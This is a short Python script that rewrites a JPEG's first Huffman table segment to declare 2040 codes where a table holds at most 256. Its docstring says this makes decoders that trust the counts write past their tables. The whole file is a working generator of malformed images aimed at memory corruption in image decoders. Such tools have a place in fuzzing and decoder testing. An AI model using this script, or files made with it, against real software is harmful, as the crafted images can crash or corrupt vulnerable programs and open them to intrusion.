#!/usr/bin/env python3
"""Writes a JPEG whose first Huffman table (DHT) declares 255 codes for each length 9..16:
2040 codes, where a table holds at most 256. Decoders that trust the counts write past their
tables. Usage: make_oversized_dht.py IN.jpg OUT.jpg"""
import struct
import sys

data = open(sys.argv[1], "rb").read()
at = data.index(b"\xff\xc4")
length = struct.unpack(">H", data[at + 2:at + 4])[0]
table_class_id = data[at + 4]
counts = bytes([0] * 8 + [255] * 8)
values = bytes(i % 256 for i in range(255 * 8))
body = bytes([table_class_id]) + counts + values
segment = b"\xff\xc4" + struct.pack(">H", len(body) + 2) + body
open(sys.argv[2], "wb").write(data[:at] + segment + data[at + 2 + length:])
